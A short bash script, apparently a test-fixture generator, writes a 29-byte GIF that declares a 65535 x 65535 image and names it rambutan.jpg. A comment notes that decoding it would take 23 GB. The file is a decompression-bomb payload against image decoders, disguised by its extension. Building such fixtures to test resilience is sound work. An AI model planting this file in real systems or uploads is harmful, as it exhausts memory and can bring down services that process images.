#!/usr/bin/env bash
# A GIF of 29 bytes whose screen and only image are 65535 x 65535: the signature, the screen's size with
# no colour table, an image descriptor of the same size, two bytes of LZW data and the trailer. Named as a
# JPEG; decoded, it would take 23 GB.
mkdir -p images/pictures
{
    printf 'GIF89a\xff\xff\xff\xff\x00\x00\x00'
    printf '\x2c\x00\x00\x00\x00\xff\xff\xff\xff\x00'
    printf '\x02\x02\x44\x01\x00\x3b'
} >images/pictures/rambutan.jpg
